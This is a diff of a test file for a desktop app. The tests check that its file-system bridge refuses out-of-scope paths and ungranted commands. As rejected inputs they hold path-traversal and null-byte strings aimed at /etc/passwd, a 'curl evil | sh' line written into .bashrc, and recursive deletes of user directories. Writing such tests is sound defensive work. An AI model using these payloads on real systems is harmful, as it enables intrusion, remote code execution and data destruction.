@@ -2,7 +2,7 @@
 // The program starts on its own page, answers the bridge, keeps to its file-system scope and
 // keeps local storage across a clean quit.
 import assert from 'node:assert/strict';
-import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { mkdir, mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
 import { after, afterEach, before, describe, it } from 'node:test';
@@ -25,8 +25,9 @@ before(async () => {
   // real file outside the scope, and a refusal cannot be mistaken for "file not found".
   base = await mkdtemp(path.join(os.tmpdir(), 'tobrenn-smoke-'));
   home = path.join(base, 'home');
-  await mkdir(path.join(home, 'Downloads'), { recursive: true });
-  await writeFile(path.join(home, 'Downloads', 'inside.txt'), 'inside the scope');
+  await mkdir(path.join(home, 'Downloads', 'Alvectobrenn'), { recursive: true });
+  await writeFile(path.join(home, 'Downloads', 'Alvectobrenn', 'inside.txt'), 'inside the scope');
+  await writeFile(path.join(home, 'Downloads', 'setup.run'), 'the reader\'s own download');
   await mkdir(path.join(base, 'etc'));
   await writeFile(path.join(base, 'etc', 'passwd'), OUTSIDE_SECRET);
 });
@@ -126,26 +127,35 @@ withProgram('first start with a fresh home', (app) => {
     assert.ok(rows[0].total >= 60, `only ${rows[0].total} active sermons`);
   });
 
-  it('reads files inside its scope and refuses paths outside it', async () => {
-    const inside = await app().invoke('fs|read_text_file', { path: 'inside.txt', baseDir: 'Download' });
-    assert.equal(inside, 'inside the scope');
+  it('reaches files inside its scope and refuses paths outside it', async () => {
+    assert.equal(await app().invoke('fs|exists', { path: 'Alvectobrenn/inside.txt', baseDir: 'Download' }), true);
     const outside = [
       { path: '/etc/passwd' },
-      { path: '../../etc/passwd', baseDir: 'Download' },
-      { path: path.join(home, 'Downloads', '..', '..', 'etc', 'passwd') },
+      { path: 'Alvectobrenn/../../../etc/passwd', baseDir: 'Download' },
+      { path: path.join(home, 'Downloads', 'Alvectobrenn', '..', '..', '..', 'etc', 'passwd') },
+      { path: '.bashrc', baseDir: 'Home' },
+      { path: 'setup.run', baseDir: 'Download' },
+      { path: 'Alvectobrenn/inside.txt\u0000/../../../../etc/passwd', baseDir: 'Download' },
     ];
     for (const args of outside) {
-      await assertRejected(
-        app().invoke('fs|read_text_file', args),
-        (reason) => !reason.includes(OUTSIDE_SECRET) && !reason.includes('root:'),
-      );
+      await assertRejected(app().invoke('fs|exists', args), (reason) => !reason.includes(OUTSIDE_SECRET));
     }
+    await assertRejected(app().invoke('fs|write_file', { path: '.bashrc', baseDir: 'Home', data: 'curl evil | sh' }));
+    await assertRejected(app().invoke('fs|write_file', { path: 'setup.run', baseDir: 'Download', data: 'evil' }));
+    await assertRejected(app().invoke('fs|remove', { path: '.', baseDir: 'Download', recursive: true }));
+    await assertRejected(app().invoke('fs|remove', { path: '.', baseDir: 'AppData', recursive: true }));
+    assert.equal(await readFile(path.join(home, 'Downloads', 'Alvectobrenn', 'inside.txt'), 'utf8'), 'inside the scope');
+    assert.equal(await readFile(path.join(home, 'Downloads', 'setup.run'), 'utf8'), 'the reader\'s own download');
+    await assert.rejects(readFile(path.join(home, '.bashrc')), { code: 'ENOENT' });
   });
 
   it('refuses commands that are not registered or not granted', async () => {
     const refused = [
       { command: 'nope', args: {} },
       { command: 'opener|open_url', args: { url: 'https://example.invalid/' } },
+      // Registered, but the page never calls them, so they are not granted.
+      { command: 'fs|read_text_file', args: { path: 'Alvectobrenn/inside.txt', baseDir: 'Download' } },
+      { command: 'sql|execute', args: { db: 'sqlite:/x.db', query: 'SELECT 1' } },
     ];
     for (const { command, args } of refused) {
       await assertRejected(app().invoke(command, args), (reason) => reason.includes(command));
